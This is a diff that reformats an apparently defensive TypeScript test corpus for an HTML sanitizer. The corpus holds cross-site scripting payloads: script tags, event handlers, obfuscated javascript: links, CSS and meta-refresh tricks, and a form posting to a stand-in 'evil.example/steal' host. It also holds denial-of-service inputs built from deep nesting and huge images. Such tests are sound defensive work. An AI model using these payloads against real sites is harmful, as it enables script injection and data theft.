@@ -27,7 +27,10 @@ export function spanFlood(cells: number): string {
 
 /** A table of `cells` plain cells, ten a row. */
 export function plainCells(cells: number): string {
-  const rows = Array.from({ length: Math.ceil(cells / 10) }, (_, r) => `<tr>${Array.from({ length: Math.min(10, cells - r * 10) }, (_, c) => `<td>R${r}C${c}</td>`).join('')}</tr>`);
+  const rows = Array.from(
+    { length: Math.ceil(cells / 10) },
+    (_, r) => `<tr>${Array.from({ length: Math.min(10, cells - r * 10) }, (_, c) => `<td>R${r}C${c}</td>`).join('')}</tr>`,
+  );
   return `<table border="1">${rows.join('')}</table>`;
 }
 
@@ -46,17 +49,32 @@ export const HTML_CORPUS: HtmlCase[] = [
   { name: 'script element', html: `<p>Statement</p><script>${call('script')}</script><p>After</p>` },
   { name: 'script with a src', html: `<script src="https://evil.example/x.js"></script><p>Text</p>` },
   { name: 'script in upper case, unclosed', html: `<SCRIPT>${call('upper')}<p>Never closed` },
-  { name: 'noscript and template', html: `<noscript><img src=x onerror="${call('noscript')}"></noscript><template><script>${call('template')}</script></template><p>Body</p>` },
+  {
+    name: 'noscript and template',
+    html: `<noscript><img src=x onerror="${call('noscript')}"></noscript><template><script>${call('template')}</script></template><p>Body</p>`,
+  },
   {
     name: 'inline event handlers',
     html: `<p onclick="${call('onclick')}" onmouseover="${call('hover')}" onload="${call('onload')}">Tap me</p><div onfocus="${call('focus')}" tabindex="0">Focus</div><body onload="${call('body')}"></body>`,
   },
   { name: 'an image whose loading fails runs onerror', html: `<img src="https://invalid.example/none.png" onerror="${call('img-onerror')}" alt="receipt">` },
   { name: 'svg with script and onload', html: `<svg onload="${call('svg')}"><script>${call('svg-script')}</script><circle r="4"/></svg><p>Chart</p>` },
-  { name: 'iframe, frame, object, embed', html: `<iframe src="https://evil.example/frame" onload="${call('iframe')}"></iframe><iframe srcdoc="<script>${call('srcdoc')}</script>"></iframe><object data="https://evil.example/o"></object><embed src="https://evil.example/e"><p>Frames</p>` },
-  { name: 'a form that posts elsewhere', html: `<form action="https://evil.example/steal" method="post"><input name="code" value="7350"><button type="submit" onclick="${call('submit')}">Pay now</button></form><p>Form</p>` },
-  { name: 'meta refresh and base', html: `<meta http-equiv="refresh" content="0;url=javascript:${call('refresh')}"><base href="javascript:${call('base')}//"><p>Meta</p>` },
-  { name: 'style with expressions and imports', html: `<style>@import url(javascript:${call('import')}); p { behavior: url(x.htc); background: url("javascript:${call('css')}") }</style><p style="background-image: url(javascript:${call('inline-css')})">Styled</p>` },
+  {
+    name: 'iframe, frame, object, embed',
+    html: `<iframe src="https://evil.example/frame" onload="${call('iframe')}"></iframe><iframe srcdoc="<script>${call('srcdoc')}</script>"></iframe><object data="https://evil.example/o"></object><embed src="https://evil.example/e"><p>Frames</p>`,
+  },
+  {
+    name: 'a form that posts elsewhere',
+    html: `<form action="https://evil.example/steal" method="post"><input name="code" value="7350"><button type="submit" onclick="${call('submit')}">Pay now</button></form><p>Form</p>`,
+  },
+  {
+    name: 'meta refresh and base',
+    html: `<meta http-equiv="refresh" content="0;url=javascript:${call('refresh')}"><base href="javascript:${call('base')}//"><p>Meta</p>`,
+  },
+  {
+    name: 'style with expressions and imports',
+    html: `<style>@import url(javascript:${call('import')}); p { behavior: url(x.htc); background: url("javascript:${call('css')}") }</style><p style="background-image: url(javascript:${call('inline-css')})">Styled</p>`,
+  },
   {
     name: 'javascript: and look-alike links',
     html: `<a href="javascript:${call('js')}">JS link</a> <a href="JaVaScRiPt:${call('js-case')}">Mixed case</a> <a href="  javascript:${call('js-space')}">Spaced</a> <a href="java&#x09;script:${call('js-tab')}">Tabbed</a> <a href="&#106;avascript:${call('js-entity')}">Entity</a> <a href="vbscript:msgbox(1)">VB</a>`,
@@ -73,15 +91,30 @@ export const HTML_CORPUS: HtmlCase[] = [
     links: ['News', 'Registrar', 'Call', 'Plain'],
   },
   { name: 'a link with an onclick', html: `<a href="${SAFE_LINKS[0]}" onclick="${call('a-onclick')}">News with handler</a>`, links: ['News with handler'] },
-  { name: 'broken markup', html: `<p><b><i>Unclosed <a href="javascript:${call('broken')}">x<table><tr><td>cell</p></b><<<>>>&&&;;<!-- <script>${call('comment')}</script> -->` },
+  {
+    name: 'broken markup',
+    html: `<p><b><i>Unclosed <a href="javascript:${call('broken')}">x<table><tr><td>cell</p></b><<<>>>&&&;;<!-- <script>${call('comment')}</script> -->`,
+  },
   { name: 'a preview cut inside a tag', html: `<p>Exams on <b>December 14</b>. Please <a href="javascript:${call('cut')}` },
   { name: 'entities and odd characters', html: `<p>&lt;script&gt;${call('escaped')}&lt;/script&gt; \u202Eevil\u202C \u0000 \uFFFF 👩‍👩‍👧‍👦 ناسخ</p>` },
   { name: 'deeply nested elements', html: `${'<div>'.repeat(2000)}deep${'</div>'.repeat(2000)}`, shows: ['deep'] },
-  { name: 'an unclosed tag on every row (deep nesting)', html: Array.from({ length: 3000 }, (_, i) => `<div><b>Row ${i} <a href="javascript:${call('deep-link')}">pay</a>`).join(''), shows: ['Row 0', 'Row 2999'] },
-  { name: 'a huge inline image (5 MB)', html: `<p>Receipt</p><img src="data:image/png;base64,${hugeBase64(5 * 1024 * 1024)}" alt="receipt"><p>After the picture</p>`, shows: ['Receipt', 'After the picture'] },
+  {
+    name: 'an unclosed tag on every row (deep nesting)',
+    html: Array.from({ length: 3000 }, (_, i) => `<div><b>Row ${i} <a href="javascript:${call('deep-link')}">pay</a>`).join(''),
+    shows: ['Row 0', 'Row 2999'],
+  },
+  {
+    name: 'a huge inline image (5 MB)',
+    html: `<p>Receipt</p><img src="data:image/png;base64,${hugeBase64(5 * 1024 * 1024)}" alt="receipt"><p>After the picture</p>`,
+    shows: ['Receipt', 'After the picture'],
+  },
   { name: 'many inline images', html: Array.from({ length: 200 }, (_, i) => `<img src="data:image/png;base64,${hugeBase64(2000)}" alt="i${i}">`).join('') },
   { name: 'an image of absurd size', html: `<img src="https://quillonbay.example/a.png" width="100000000" height="100000000" style="width: 100000000px">` },
-  { name: 'a long statement (2,000 rows)', html: `<table>${Array.from({ length: 2000 }, (_, i) => `<tr><td>Fee ${i}</td><td>1,234.00</td><td>Paid</td></tr>`).join('')}</table>`, shows: ['Fee 1999'] },
+  {
+    name: 'a long statement (2,000 rows)',
+    html: `<table>${Array.from({ length: 2000 }, (_, i) => `<tr><td>Fee ${i}</td><td>1,234.00</td><td>Paid</td></tr>`).join('')}</table>`,
+    shows: ['Fee 1999'],
+  },
   { name: 'cells spanning 1000 columns to the end of 1000 rows (60)', html: spanFlood(60), shows: ['x'] },
   { name: 'cells spanning 1000 columns to the end of 1000 rows (1000)', html: spanFlood(1000), shows: ['x'] },
   { name: '20 000 plain cells', html: plainCells(20_000), shows: ['R0C0', 'R1999C9'] },
